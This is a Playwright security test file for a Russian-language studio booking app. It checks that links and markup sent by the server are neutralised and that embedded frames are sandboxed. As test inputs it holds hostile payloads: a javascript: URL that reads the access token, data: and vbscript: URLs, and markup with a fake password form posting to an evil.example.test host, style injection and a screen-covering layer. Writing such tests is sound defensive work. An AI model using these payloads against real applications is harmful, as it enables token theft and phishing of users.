import type { Locator, Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { openFromMenu } from './sideMenu';
import { homeReady, openSignedIn } from './homeScreen';
import { dialog } from './dialog';
import { changeReply } from './replies';
import { deviceChannel } from './deviceChannel';
import { openLogin, logIn } from './login';
import { currentPage } from './currentPage';

// A server that sends what it should not: addresses that run script and markup that takes over the screen.

const SENTINEL = 'hostile-ran';
/** Addresses that must neither run nor open; the script ones try to leave a mark in the app's storage. */
const HOSTILE = [
  `javascript:localStorage.setItem('${SENTINEL}', localStorage.getItem('access_token') || 'no token')`,
  `data:text/html,<script>localStorage.setItem('${SENTINEL}', 'data')</script>`,
  `vbscript:msgbox("${SENTINEL}")`,
  '//evil.example.test/steal',
];
const SITE = 'https://studio-site.example.test/page';
const PAGE = { contentType: 'text/html', body: '<!doctype html><title>page</title><p>page</p>' };

/** Serves the outside pages, and counts every page the app opens besides itself. */
async function outside(page: Page): Promise<Page[]> {
  const context = page.context();
  await context.route(/^https?:\/\/(studio-site|evil|video)\.example\.test\//, (route) => route.fulfill(PAGE));
  await context.route(/^https:\/\/(www\.youtube\.com|demo-studio\.example\.com)\//, (route) => route.fulfill(PAGE));
  const opened: Page[] = [];
  context.on('page', (p) => opened.push(p));
  return opened;
}

/** Taps a control that hands the address on; the web address opens one page, with no handle on the app. */
async function tapEach(page: Page, opened: Page[], setAddress: (a: string) => void, tap: () => Promise<void>) {
  for (const address of HOSTILE) {
    setAddress(address);
    await tap();
  }
  setAddress(SITE);
  const site = page.context().waitForEvent('page');
  await tap();
  const p = await site;
  await p.waitForLoadState();
  // A later open would follow the earlier ones, so by now any hostile address would have opened its page.
  expect(opened.map((o) => o.url())).toEqual([SITE]);
  expect(await p.evaluate(() => window.opener)).toBeNull();
  expect(await page.evaluate((k) => localStorage.getItem(k), SENTINEL)).toBeNull();
}

test.describe('addresses from the server', () => {
  test('a news item\'s web link opens only web addresses', async ({ page, demo }) => {
    const opened = await outside(page);
    let url = '';
    await changeReply(page, demo, '/wapi/getNewsData', (data) => {
      (data.mobilenews as Array<Record<string, unknown>>)[0].url = url;
    });
    await tapEach(page, opened, (a) => (url = a), async () => {
      await page.goto('/');
      await homeReady(page);
      await page.locator('.news-strip .swiper-slide-active .news-slide').click();
      const card = page.locator('#newsModal0');
      await expect(card).toHaveClass(/modal-in/);
      await card.getByText('Перейти на сайт').click();
    });
  });

  test('the passes screen\'s offer link opens only web addresses', async ({ page, demo }) => {
    const opened = await outside(page);
    let url = '';
    await changeReply(page, demo, '/wapi/getNewsData', (data) => {
      (data.settings as Record<string, unknown>).paymentPolicyUrl = url;
    });
    await tapEach(page, opened, (a) => (url = a), async () => {
      await openSignedIn(page, demo, 'client');
      await openFromMenu(page, 'КУПИТЬ АБОНЕМЕНТ');
      await page.locator('.page-current[data-name="categories"]').getByText('Групповые занятия').click();
      await page.locator('.page-current[data-name="passes"]').getByText('оферты', { exact: true }).click();
    });
  });
});

// Forms, fields, style sheets, a screen-wide layer and links of foreign schemes, in a message text.
const HOSTILE_MARKUP =
  '<form action="https://evil.example.test/steal" method="post">Пароль: <input type="password" name="p"><button>Войти</button></form>' +
  '<style>.view, .page { display: none !important } @import url(https://evil.example.test/x.css);</style>' +
  '<div class="hostile-layer" style="position: fixed; inset: 0; z-index: 99999; background-color: #fff; font-weight: 700">Сообщение студии</div>' +
  '<a href="sms:+79131234567">sms</a> <a href="ftp://evil.example.test/">ftp</a> <a href="mailto:a@evil.example.test">mail</a> <a href="https://studio-site.example.test/">сайт</a>';

/** The message shows as text with its harmless formatting, and nothing of it acts or covers the app. */
async function expectHarmless(page: Page, dialog: Locator, loaded: string[], cspViolations: string[]) {
  const text = dialog.locator('.dialog-text');
  await expect(text).toContainText('Сообщение студии');
  await expect(text.locator('form, input, button, style, [class*="hostile"]')).toHaveCount(0);
  const layer = text.getByText('Сообщение студии');
  expect(await layer.evaluate((el) => [getComputedStyle(el).position, el.getAttribute('style')])).toEqual(['static', 'background-color: #fff; font-weight: 700']);
  expect(await text.locator('a').evaluateAll((as) => as.map((a) => a.getAttribute('href')))).toEqual([null, null, null, 'https://studio-site.example.test/']);
  await expect(currentPage(page)).toBeVisible();
  expect(loaded).toEqual([]);
  // The sanitiser reads the text in an inert document under the page's policy, which refuses the style
  // element there as well (both reports of it awaited): provoked on purpose, and the only refusal allowed.
  await expect.poll(() => ['style-src-elem blocked inline', 'Applying inline style'].every((r) => cspViolations.some((v) => v.includes(r)))).toBe(true);
  expect(cspViolations.filter((v) => !/style-src-elem/.test(v))).toEqual([]);
  cspViolations.splice(0);
}

test.describe('server markup in dialogs', () => {
  test('an alert shows a hostile message text harmlessly', async ({ page, demo, cspViolations }) => {
    const loaded: string[] = [];
    page.on('request', (r) => void (r.url().includes('evil.example.test') && loaded.push(r.url())));
    await changeReply(page, demo, '/wapi/getNewsData', (data) => {
      (data.settings as Record<string, unknown>).mobileLoginIncorrectText = HOSTILE_MARKUP;
    });
    await page.goto('/');
    await openLogin(page);
    await logIn(page, demo.logins.client.phone, 'wrong-password');
    const message = dialog(page);
    await expectHarmless(page, message, loaded, cspViolations);
    await message.getByText('OK').click();
    await expect(message).toHaveCount(0);
  });

  test('a push message shows a hostile text and title harmlessly', async ({ page, demo, cspViolations }) => {
    const TITLE = 'Студия<style>body { display: none }</style><input>';
    const loaded: string[] = [];
    page.on('request', (r) => void (r.url().includes('evil.example.test') && loaded.push(r.url())));
    const channel = deviceChannel(page);
    await openSignedIn(page, demo, 'client');
    const r = await demo.request('/demo/push', {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ kind: 'plain', title: TITLE, msg: HOSTILE_MARKUP, channel: await channel, foreground: true }),
    });
    expect(r.status).toBe(200);
    const message = dialog(page);
    // The title is plain text: its markup shows as written and does nothing.
    await expect(message.locator('.dialog-title')).toHaveText(TITLE);
    await expect(message.locator('.dialog-title').locator('style, input')).toHaveCount(0);
    await expectHarmless(page, message, loaded, cspViolations);
  });
});

test.describe('framed pages', () => {
  test('every frame of the app is sandboxed with what its page needs', async ({ page, demo }) => {
    await outside(page);
    // Every frame the app ever puts into the page, with its sandbox as it was inserted.
    await page.addInitScript(() => {
      const seen: Array<{ cls: string; sandbox: string | null }> = [];
      (window as unknown as { framesSeen: typeof seen }).framesSeen = seen;
      new MutationObserver((records) => {
        for (const r of records)
          for (const n of r.addedNodes) {
            if (!(n instanceof Element)) continue;
            const frames = n instanceof HTMLIFrameElement ? [n] : [...n.querySelectorAll('iframe')];
            for (const f of frames) seen.push({ cls: f.className, sandbox: f.getAttribute('sandbox') });
          }
      }).observe(document, { childList: true, subtree: true });
    });
    const seen: Array<{ cls: string; sandbox: string | null }> = [];
    const collect = async () => void seen.push(...(await page.evaluate(() => (window as unknown as { framesSeen: typeof seen }).framesSeen)));
    await changeReply(page, demo, '/wapi/getEventById', (ev) => {
      Object.assign(ev, { photo: '', groupPhoto: '', groupTypePhoto: '', video: 'https://www.youtube.com/embed/abcdefghijk', streamType: 'stream', streamUrl: 'https://www.youtube.com/watch?v=abcdefghijk' });
    });

    // The class card: its description video and its broadcast.
    await page.goto('/');
    await homeReady(page);
    await page.locator('.page-current .schedule-entry').first().click();
    await expect(page.locator('.page-current[data-name="event"] iframe')).toHaveCount(2);
    await expect(page.locator('.router-transition')).toHaveCount(0);
    await page.locator('.event-page .navbar .back').click();
    await expect(page.locator('.event-page')).toHaveCount(0);

    // The two policy pages, from the registration form.
    await openLogin(page);
    await page.locator('#login-screen').getByText('Регистрация', { exact: true }).click();
    const form = page.locator('#registrationModal');
    await expect(form).toHaveClass(/modal-in/);
    for (const [link, id] of [['политикой конфиденциальности', '#privacyPolicyModal'], ['пользовательским соглашением', '#companyPolicyModal']]) {
      await form.getByText(link).click();
      const popup = page.locator(id);
      await expect(popup.locator('iframe')).toHaveCount(1);
      await popup.locator('.popup-close-link').click();
      await expect(popup).not.toHaveClass(/modal-in/);
      // Slid away before the form's next link is tapped: on a busy machine the slide outlasts the next click.
      await expect(popup).toBeHidden();
    }

    // The payment page.
    await collect();
    await openSignedIn(page, demo, 'client');
    await openFromMenu(page, 'КУПИТЬ АБОНЕМЕНТ');
    await page.locator('.page-current[data-name="categories"]').getByText('Групповые занятия').click();
    await page.locator('.page-current[data-name="passes"] .shop-pass').first().getByText('Купить', { exact: true }).click();
    await expect(page.locator('.page-current[data-name="payment"] iframe')).toHaveCount(1);

    await collect();
    expect(seen).toHaveLength(5);
    expect([...new Set(seen.map((f) => `${f.cls}: ${f.sandbox}`))].sort()).toEqual([
      'account-policy-frame: allow-same-origin',
      'event-frame: allow-scripts allow-same-origin allow-presentation',
      'payment-frame: allow-scripts allow-forms allow-popups allow-same-origin',
    ]);
  });
});
